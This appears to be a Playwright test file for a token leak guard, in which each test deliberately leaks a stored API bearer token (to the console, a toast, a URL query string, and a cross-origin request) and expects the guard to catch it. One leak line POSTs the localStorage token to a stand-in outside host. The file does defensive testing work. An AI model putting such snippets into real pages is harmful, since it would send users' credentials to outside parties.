/**
 * The leak guard itself: each test here puts the stored bearer token where it must never be,
 * and is expected to fail, by the guard's check after the test. Should the guard stop seeing a
 * kind of leak, its test passes, which Playwright reports as a failure.
 */
import { test } from './fixtures';

const LEAKS: readonly [string, string][] = [
  ['a console line', `console.log('token ' + localStorage.getItem('api_token'))`],
  [
    'a toast',
    `(() => {
      const toast = document.createElement('div');
      toast.setAttribute('data-testid', 'toast');
      toast.textContent = 'Signed in as ' + localStorage.getItem('api_token');
      document.body.appendChild(toast);
    })()`,
  ],
  [
    'an address',
    `fetch('/partner/partners?token=' + localStorage.getItem('api_token')).catch(() => 0)`,
  ],
  [
    'a request to another origin',
    `fetch('http://elsewhere.invalid/collect', { method: 'POST', body: localStorage.getItem('api_token') }).catch(() => 0)`,
  ],
];

test.describe('leak guard', () => {
  for (const [place, leak] of LEAKS) {
    test(`fails a test that puts the token in ${place}`, async ({ page, openSignedIn }) => {
      test.fail();
      await openSignedIn();
      await page.evaluate(leak);
      // Let the page's report reach the guard.
      await page.waitForTimeout(300);
    });
  }
});
